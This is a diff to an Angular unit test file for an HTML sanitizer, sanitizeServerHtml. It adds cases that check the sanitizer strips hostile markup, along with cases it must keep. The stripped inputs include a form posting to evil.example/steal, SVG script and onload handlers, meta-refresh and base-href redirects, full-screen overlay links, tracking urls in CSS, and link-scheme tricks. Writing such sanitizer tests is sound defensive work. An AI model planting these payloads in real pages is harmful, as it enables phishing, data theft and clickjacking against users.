@@ -2,6 +2,7 @@ import { TestBed } from '@angular/core/testing';
 import { ChangeDetectionStrategy, Component, signal } from '@angular/core';
 import { SafeHtmlPipe } from './safe-html.pipe';
 import { sanitizeServerHtml } from './server-html';
+import { ServerRoots } from '../../core/settings/server-roots';
 
 describe('sanitizeServerHtml', () => {
   it.each([
@@ -37,9 +38,54 @@ describe('sanitizeServerHtml', () => {
     [
       'a script inside svg',
       '<svg><script>window.__pwned = 1</script><circle r="2"></circle></svg>',
-      '<svg><circle r="2"></circle></svg>',
+      '',
     ],
-    ['an event handler on svg', '<svg onload="window.__pwned = 1"></svg>', '<svg></svg>'],
+    ['an event handler on svg', '<svg onload="window.__pwned = 1"></svg>', ''],
+    [
+      'a form that posts off-site, with its controls',
+      '<p>Code:</p><form action="https://evil.example/steal"><input name="c"><button>Send</button></form>',
+      '<p>Code:</p>',
+    ],
+    [
+      'a style sheet that hides the app',
+      '<style>ion-app{display:none}</style><p>Closed</p>',
+      '<p>Closed</p>',
+    ],
+    [
+      'links to style sheets, meta refreshes and a base address',
+      '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>a</p>',
+      '<p>a</p>',
+    ],
+    [
+      'a full-screen fixed link over everything',
+      '<a href="https://evil.example" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;color:red">Win</a>',
+      '<a href="https://evil.example/" style="width:100%; height:100%; color:red" target="_blank" rel="noopener noreferrer">Win</a>',
+    ],
+    [
+      'sticky and absolute positioning, shifts and negative margins',
+      '<div style="position: sticky; top: 0">a</div><div style="position:absolute;inset:0">b</div><p style="transform:translateY(-900px);margin:-500px 0 0 0;color:blue">c</p>',
+      '<div>a</div><div>b</div><p style="color:blue">c</p>',
+    ],
+    [
+      'addresses fetched from a style, also when escaped',
+      '<p style="background:url(https://track.example/p.gif);color:red">a</p><p style="background:u\\72l(https://track.example/q.gif)">b</p>',
+      '<p style="color:red">a</p><p>b</p>',
+    ],
+    [
+      'pictures from elsewhere, over plain http, from another scheme or protocol-relative',
+      '<img src="https://track.example/p.gif"><img src="http://track.example/p.gif"><img src="//track.example/p.gif"><img src="data:image/svg+xml,<svg onload=alert(1)>">',
+      '<img><img><img><img>',
+    ],
+    [
+      'link addresses that leave the app: plain http, mail, other schemes, protocol-relative tricks',
+      '<a href="http://evil.example">1</a><a href="mailto:a@b.c">2</a><a href="//evil.example">3</a><a href="/\\evil.example">4</a><a href="/%09/evil.example">5</a>',
+      '<a>1</a><a>2</a><a>3</a><a href="/evil.example">4</a><a href="/%09/evil.example">5</a>',
+    ],
+    [
+      'ids, classes and data attributes, which could reach the app’s own rules',
+      '<p id="app" class="ion-page" data-x="1" aria-hidden="true">a</p>',
+      '<p>a</p>',
+    ],
   ])('removes %s', (_, html, expected) => {
     expect(sanitizeServerHtml(html)).toBe(expected);
   });
@@ -48,8 +94,25 @@ describe('sanitizeServerHtml', () => {
     ['inline styles', '<p style="color: #d0021b; font-weight: bold">Valid until 31 July</p>'],
     ['lists, emphasis and line breaks', '<ul><li><b>One</b></li><li><i>Two</i><br>more</li></ul>'],
     ['headings and paragraphs', '<h3>Wallet</h3><p>Top-ups are final.</p>'],
-    ['an https link', '<a href="https://kimo.example/terms">Full terms</a>'],
+    [
+      'an https link, opened outside the app',
+      '<a href="https://kimo.example/terms" target="_blank" rel="noopener noreferrer">Full terms</a>',
+    ],
+    ['a link to a route of the app', '<a href="/kimo-point?from=notice">Points</a>'],
+    [
+      'a table with its layout attributes',
+      '<table border="1" cellpadding="2"><tbody><tr><td colspan="2" align="center">x</td></tr></tbody></table>',
+    ],
+    [
+      'relative positioning and ordinary margins',
+      '<p style="position: relative; margin: 4px 0">a</p>',
+    ],
     ['a picture of the app', '<img src="./../../assets/image/CORVANE_app_closed_shop_mode.gif">'],
+    [
+      'a picture of the order server',
+      `<img src="${ServerRoots.ADMIN_WEB_ROOT}uploads/notice.png">`,
+    ],
+    ['an inline raster picture', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
   ])('keeps %s', (_, html) => {
     expect(sanitizeServerHtml(html)).toBe(html);
   });
